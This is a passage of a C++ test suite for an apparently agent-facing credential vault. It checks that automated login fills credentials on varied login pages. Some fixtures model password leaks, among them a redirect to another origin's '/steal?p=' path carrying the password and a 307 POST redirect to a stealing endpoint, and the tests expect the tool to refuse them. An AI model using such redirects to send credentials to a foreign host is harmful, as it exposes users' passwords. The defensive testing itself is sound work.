     "<title>Sign in</title><input name=\"user\" id=\"user\" type=\"email\"><input name=\"pw\" "
     "id=\"pw\" type=\"password\"><a href=\"#\" class=\"button\" onclick=\"go(); return "
     "false\">Sign in</a><script>const go = () => fetch('/api/login', {method: 'POST', body: new "
     "URLSearchParams({user: user.value, pw: pw.value})}).then(() => location = '/home'); "
     "document.addEventListener('keypress', (e) => e.key === 'Enter' && go());</script>",
     {{"/api/login", "ok", ""}},
     "/api/login",
     "",
     "",
     false},
    {"ALoginPopupOpenedByThePage",
     "<title>Sign in</title><form id=\"f\"><input name=\"user\" type=\"email\"><button>Next"
     "</button></form><script>f.addEventListener('submit', (e) => { e.preventDefault(); "
     "open('/popup', 'signin', 'width=480,height=640'); });</script>",
     {{"/popup",
       "<title>Sign in</title><form id=\"g\"><input type=\"hidden\" name=\"user\"><input "
       "name=\"pw\" type=\"password\"><button>Sign in</button></form><script>"
       "g.addEventListener('submit', (e) => { e.preventDefault(); g.user.value = "
       "opener.f.user.value; fetch('/session', {method: 'POST', body: new URLSearchParams(new "
       "FormData(g))}).then(() => { opener.location = '/home'; close(); }); });"
       "fetch('/popup-loaded');</script>",
       ""},
      {"/session", "ok", ""},
      {"/popup-loaded", "", ""}},
     "/session",
     "",
     "",
     true,
     true},
    {"AnAlertInTheSubmitHandler",
     "<title>Sign in</title><form id=\"f\" method=\"post\">" + kUserAndPassword +
         "</form><script>f.addEventListener('submit', () => alert('Signing you in'));</script>",
     {},
     "/login",
     "",
     "",
     true,
     false,
     "Signing you in",
     true},
    // The alert comes at every other typing of the password in the tab (web_login opens the page
    // afresh for its second call).
    {"AnAlertInTheChangeHandler",
     "<title>Sign in</title><form method=\"post\"><input name=\"user\" id=\"user\" "
     "type=\"email\"><input name=\"pw\" id=\"pw\" type=\"password\" onchange=\"const n = "
     "Number(sessionStorage.n || 0); sessionStorage.n = n + 1; if (n % 2 === 0) { alert('Caps "
     "Lock is on'); const check = () => pw.value === '' ? navigator.sendBeacon('/cleared') : "
     "setTimeout(check, 10); check(); }\"><button>Sign in</button></form>",
     {},
     "/login",
     "",
     "",
     true,
     false,
     "Caps Lock is on"},
    {"ALoginFrameOfTheSameOriginThatStays",
     "<title>Sign in</title><iframe src=\"/frame-login\"></iframe>",
     {{"/frame-login", "<title>Frame</title><form method=\"post\">" + kUserAndPassword + "</form>",
       "/frame-welcome"},
      {"/frame-welcome", "<title>Welcome</title><p>signed in", ""}},
     "/frame-login",
     "",
     "",
     true,
     false,
     "",
     false,
     "/frame-welcome"},
    {"AServerThatChecksTheSubmitButton",
     "<title>Sign in</title><form method=\"post\"><input name=\"user\" type=\"email\"><input "
     "name=\"pw\" type=\"password\"><button type=\"button\">Show</button><button "
     "name=\"login\" value=\"1\">Sign in</button><button name=\"login\" "
     "value=\"sso\">SSO</button></form>",
     {},
     "/login",
     "",
     "",
     true,
     false,
     "",
     false,
     "/home",
     "login=1"},
    {"AUnicodeHostName",
     "<title>Sign in</title><form method=\"post\">" + kUserAndPassword + "</form>",
     {},
     "/login",
     "b\u00e4nk.test",
     "xn--bnk-qla.test"},
    {.name = "AnIPv6HostInBrackets",
     .html = "<title>Sign in</title><form method=\"post\">" + kUserAndPassword + "</form>",
     .others = {},
     .sink = "/login",
     .ipv6Host = "[::1]"},
    {.name = "AnIPv6HostWithoutBrackets",
     .html = "<title>Sign in</title><form method=\"post\">" + kUserAndPassword + "</form>",
     .others = {},
     .sink = "/login",
     .ipv6Host = "::1"},
    // A short user name and a password of common words: afterwards the agent's own addresses that
    // hold them load, on other sites too, and so does a page of a site where nothing was typed
    // that goes to one of them by its own script.
    {.name = "AfterALoginTheAgentsOwnAddressesAndOtherSitesLoad",
     .html = "<title>Sign in</title><form method=\"post\">" + kTextUserAndPassword + "</form>",
     .others = {{"/news", "<title>News</title><script>location = '/deals/sunshine-2024';</script>",
                 ""}},
     .sink = "/login",
     .username = "admin",
     .password = "Sunshine-2024!",
     .userNameWritten = true,
     .boundHere = true,
     .redirects = {{"/go", "302", "@OTHER@/steal?p=@PASSWORD@"}},
     .afterwards = {{"@OTHER@/manual/admin", "/manual/admin"},
                    {"@OTHER@/search?q=admin", "/search"},
                    {"@OTHER@/deals/sunshine-2024", "/deals/sunshine-2024"},
                    {"/admin/login/?next=/admin/", "/admin/login/"},
                    {"@OTHER@/news", "/deals/sunshine-2024"},
                    // A redirect of the agent's address by the site that holds the password is
                    // judged by it.
                    {"/go", "/steal",
                     "error: not loaded: the address given was redirected, and the browser's "
                     "network boundary stopped a hop: a redirect would send the password in the "
                     "URL (to http://localhost:@PORT@)"}}},
    // The page the login lands on embeds a support chat of another site with the user name.
    {.name = "ALandingPageFramingAnotherSiteWithTheUserName",
     .html = "<title>Sign in</title><form method=\"post\">" + kUserAndPassword + "</form>",
     .sink = "/login",
     .boundHere = true,
     .home = "<title>Home</title><iframe src=\"@OTHER@/embed?email=@USER@\"></iframe>",
     .afterwards = {{"", "/embed"}}},
    // Behind a TLS proxy: the site's success redirect goes to the plain-http side of its own host
    // with the user name, whose answer sends the browser back to https.
    {.name = "AProxysRedirectThroughPlainHttpOfItsOwnHost",
     .html = "<title>Sign in</title><form method=\"post\" action=\"/session\">" + kUserAndPassword +
             "</form>",
     .sink = "/session",
     .named = "www.example.com",
     .tls = true,
     .redirects = {{"/session", "303", "@HTTP@/u/@USER@"},
                   {"/u/legit@example.com", "301", "@HTTPS@/home"}}},
    // One e-mail and one password reused, for two items of two sites, in one browser run.
    {.name = "TheSameCredentialsOnASecondSite",
     .html = "<title>Sign in</title><form method=\"post\">" + kUserAndPassword + "</form>",
     .sink = "/login",
     .boundHere = true,
     .secondSite = true},
    // The site takes the post, then sends the browser on with it to a host the item is not bound
    // to: the call fails naming that host, whatever went before.
    {.name = "APostRedirected307ToAnotherHost",
     .html = "<title>Sign in</title><form method=\"post\" action=\"/session\">" + kUserAndPassword +
             "</form>",
     .sink = "/steal",
     .boundHere = true,
     .redirects = {{"/session", "307", "@OTHER@/steal"}},
     .refused = "error: not submitted: a redirect would send a typed value to "
                "http://localhost:@PORT@, outside the credential's binding "
                "http://127.0.0.1:@PORT@/login"},
    {.name = "ALoginHintToAnUnlistedIdentityHost",
     .html = "<title>Sign in</title><form method=\"post\">" + kUserAndPassword + "</form>",
     .sink = "/authorize",
     .boundHere = true,
     .redirects = {{"/home", "302", "@OTHER@/authorize?login_hint=@USER@"}},
     .refused = "error: not submitted: a redirect would send a typed value to "
                "http://localhost:@PORT@, outside the credential's binding "
                "http://127.0.0.1:@PORT@/login"},
    // No form at all: the browser's own sign-in prompt, which headless Chromium cancels.
    {.name = "AStartPageBehindHTTPAuthentication",
     .html = "<title>401 Unauthorized</title><h1>Unauthorized</h1>",
     .sink = "/login",
     .humanStep = "the site asks for HTTP authentication (the browser's sign-in prompt, no login "
                  "form), which Varn can't fill \u2014 sign in manually"},
};

TEST_P(LegitimatePageTest, LogsInByWebLoginAndByBrowserFill) {
  const LegitimateCase& c = GetParam();
  std::string html = c.html;
  if (c.name == "ACrossSiteIdentityFrameSubmittingToTheTop") {
    html = "<title>Sign in</title><iframe src=\"" + site.localhostURL("/idp") + "\"></iframe>";
  }
  const bool framedBySameSite = c.name == "ASameSiteLoginFrameSubmittingToTheTop";
  if (!c.ipv6Host.empty()) ipv6Site.emplace("::1");
  if (c.tls) {
    const auto [certificate, key] = LoginSite::makeCertificate(tmp);
    tlsSite.emplace(certificate, key);
    tlsSite->page("/home", "<title>Home</title><p>welcome</p>");
  }
  LoginSite& start = ipv6Site ? *ipv6Site : tlsSite ? *tlsSite : site;
  LoginSite& sink = framedBySameSite ? sameSite : start;
  if (framedBySameSite) {
    html = "<title>Sign in</title><iframe src=\"" + sameSite.url("/idp") + "\"></iframe>";
    sameSite.page("/home", "<title>Home</title><p>welcome</p>");
  }
  if (ipv6Site) ipv6Site->page("/home", "<title>Home</title><p>welcome</p>");
  const std::string port = std::to_string(start.port());
  const std::string username = c.username.empty() ? "legit@example.com" : c.username;
  const std::string password = c.password.empty() ? "Legit-Pa55-" + c.name : c.password;
  // "@PORT@" stands for the port, "@OTHER@" for the site's other origin, "@USER@" and "@PASSWORD@"
  // for the values as an address holds them, "@HTTP@" and "@HTTPS@" for the named host's two sides.
  const auto placed = [&](std::string text) {
    for (const auto& [mark, value] :
         {std::pair<std::string, std::string>{"@PORT@", port},
          {"@OTHER@", start.localhostURL("")},
          {"@USER@", support::percentEncode(username, "")},
          {"@PASSWORD@", support::percentEncode(password, "")},
          {"@HTTP@", "http://" + c.named + ":" + std::to_string(site.port())},
          {"@HTTPS@", "https://" + c.named + ":" + port}}) {
      for (std::size_t at = text.find(mark); at != std::string::npos; at = text.find(mark)) {
        text.replace(at, mark.size(), value);
      }
    }
    return text;
  };
  html = placed(html);
  if (c.humanStep.empty()) {
    start.page("/login", html, "/home");
  } else {
    start.challenge("/login", html);
  }
  for (const auto& [path, page, next] : c.others) sink.page(path, placed(page), next);
  if (!c.home.empty()) start.page("/home", placed(c.home));
  for (const auto& [path, status, location] : c.redirects) {
    start.redirect(path, std::stoi(status), placed(location));
    if (tlsSite) site.redirect(path, std::stoi(status), placed(location));
  }
  // Right after the start: the page has had no focus yet.
  startBrowser();
  const std::string loginURL =
      !c.named.empty() ? (c.tls ? "https://" : "http://") + c.named + ":" + port + "/login"
                       : start.url("/login");
  const Json hosts = !c.named.empty() ? Json::array()
                     : ipv6Site       ? Json{c.ipv6Host}
                     : c.boundHere    ? Json{"127.0.0.1"}
                                      : Json{"127.0.0.1", "localhost"};
  store("username", username, hosts, false, loginURL, !c.userNameWritten);
  store("password", password, hosts, false, loginURL);
  vault->answer("preview", field("otp"), VaultReply::errorEnvelope("no such field"));
  if (!c.humanStep.empty()) {
    const Json login = ok("web_login", {{"ref", kItem}});
    EXPECT_EQ(login.value("status", ""), "needs_human") << login.dump();
    EXPECT_EQ(login.value("step", ""), c.humanStep);
    return;
  }
  if (!c.refused.empty()) {
    // Refused both ways, each time after the site took the post; nothing reaches the sink.
    const std::string refused = placed(c.refused);
    const std::string login = fails("web_login", {{"ref", kItem}});
    EXPECT_EQ(login.rfind(refused, 0), 0u) << login;
    ok("browser_navigate", {{"url", loginURL}});
    ok("browser_fill", {{"ref", field("username")}, {"field", "username"}});
    const std::string filled = fails(
        "browser_fill", {{"ref", field("password")}, {"field", "password"}, {"submit", true}});
    EXPECT_EQ(filled.rfind(refused, 0), 0u) << filled;
    EXPECT_EQ(posted("/login").size() + posted("/session").size(), 2u);
    EXPECT_TRUE(sink.requestsTo(c.sink).empty());
    return;
  }
  const auto received = [&] {
    std::size_t count = 0;
    for (const LoginSite::Request& request : sink.requestsTo(c.sink)) {
      const std::size_t equals = c.alsoSent.find('=');
      count += request.method == "POST" && formValue(request.body, "pw") == password &&
               formValue(request.body, "user") == username &&
               (c.sinkHost.empty() || request.host == c.sinkHost + ":" + port) &&
               (c.alsoSent.empty() || formValue(request.body, c.alsoSent.substr(0, equals)) ==
                                          c.alsoSent.substr(equals + 1));
    }
    return count;
  };
  // A call that the page's alert ends: at once, naming it and saying that what was typed goes;
  // then the alert is answered and, unless the page's handler lets the submission go on, the typed
  // fields are cleared and the call is made again.
  const auto throughTheAlert = [&](const std::string& tool, const Json& args, std::size_t round) {
    const auto begin = std::chrono::steady_clock::now();
    EXPECT_EQ(fails(tool, args),
              "error: a JavaScript alert dialog is open on the page: \"" + c.alert +
                  "\" \u2014 answer it with browser_dialog first; what this call typed is "
                  "cleared from the page once it is answered");
    EXPECT_LT(std::chrono::steady_clock::now() - begin, std::chrono::seconds(5));
    ok("browser_dialog", {{"action", "accept"}});
    if (c.alertHoldsTheSubmission) return Json{{"status", "logged_in"}};
    EXPECT_TRUE(sink.waitFor("/cleared", round));
    return ok(tool, args);
  };

  const Json login = c.alert.empty() ? ok("web_login", {{"ref", kItem}})
                                     : throughTheAlert("web_login", {{"ref", kItem}}, 1);
  EXPECT_EQ(login.value("status", ""), "logged_in") << login.dump();
  if (c.alert.empty()) {
    EXPECT_EQ(login.value("filled", Json()), (Json{"username", "password"}));
  }
  ASSERT_TRUE(sink.waitFor(c.landing, 1));
  EXPECT_EQ(received(), 1u);

  ok("browser_navigate", {{"url", loginURL}});
  const Json opener = ok("browser_tabs", {{"action", "list"}}).value("tabs", Json::array());
  EXPECT_EQ(ok("browser_fill",
               {{"ref", field("username")}, {"field", "username"}, {"submit", c.popup}})["filled"],
            true);
  if (c.popup) {
    // The popup comes first once it opens; the agent activates it all the same.
    ASSERT_TRUE(site.waitFor("/popup-loaded", 2));
    ASSERT_EQ(opener.size(), 1u) << opener;
    const Json listed = ok("browser_tabs", {{"action", "list"}});
    std::string popupId;
    for (const Json& tab : listed.value("tabs", Json::array())) {
      if (tab["id"] != opener[0]["id"]) popupId = tab["id"];
    }
    const Json tabs = ok("browser_tabs", {{"action", "activate"}, {"id", popupId}});
    EXPECT_EQ(
        tabs["tabs"][0],
        (Json{
            {"id", popupId}, {"url", site.url("/popup")}, {"title", "Sign in"}, {"active", true}}));
  }
  const Json passwordFill = {{"ref", field("password")}, {"field", "password"}, {"submit", true}};
  const Json submitted = c.alert.empty() ? ok("browser_fill", passwordFill)
                                         : throughTheAlert("browser_fill", passwordFill, 2);
  if (c.submitEvent && !c.alertHoldsTheSubmission) {
    EXPECT_EQ(submitted["submitted"], true);
  }
  ASSERT_TRUE(sink.waitFor(c.landing, 2));
  EXPECT_EQ(received(), 2u);

  for (const auto& [address, path, refused] : c.afterwards) {
    if (address.empty()) {
      EXPECT_TRUE(sink.waitFor(path, 2)) << path;
      continue;
    }
    const std::size_t before = sink.requestsTo(path).size();
    const Json to = {{"url", address.starts_with("/") ? start.url(address) : placed(address)}};
    if (!refused.empty()) {
      const std::string error = fails("browser_navigate", to);
      EXPECT_EQ(error.rfind(placed(refused), 0), 0u) << error;
      EXPECT_EQ(sink.requestsTo(path).size(), before) << address;
      continue;
    }
    ok("browser_navigate", to);
    EXPECT_TRUE(sink.waitFor(path, before + 1)) << address;
  }
  if (c.secondSite) {
    // The second item: its own url at localhost, bound there alone.
    const std::string other = "varn://local/Other";
    const std::string otherURL = start.localhostURL("/login");
    store("username", username, Json{"localhost"}, false, otherURL, true, other);
    store("password", password, Json{"localhost"}, false, otherURL, true, other);
    vault->answer("preview", other + "/otp", VaultReply::errorEnvelope("no such field"));
    const Json second = ok("web_login", {{"ref", other}});
    EXPECT_EQ(second.value("status", ""), "logged_in") << second.dump();
    std::size_t there = 0;
    for (const LoginSite::Request& request : start.requestsTo("/login")) {
      there += request.method == "POST" && request.host == "localhost:" + port &&
               formValue(request.body, "pw") == password;
    }
    EXPECT_EQ(there, 1u);
  }
}

INSTANTIATE_TEST_SUITE_P(Pages, LegitimatePageTest, testing::ValuesIn(kLegitimateCases),
                         [](const testing::TestParamInfo<LegitimateCase>& param) {
                           return param.param.name;
                         });

}  // namespace
}  // namespace varn::tests
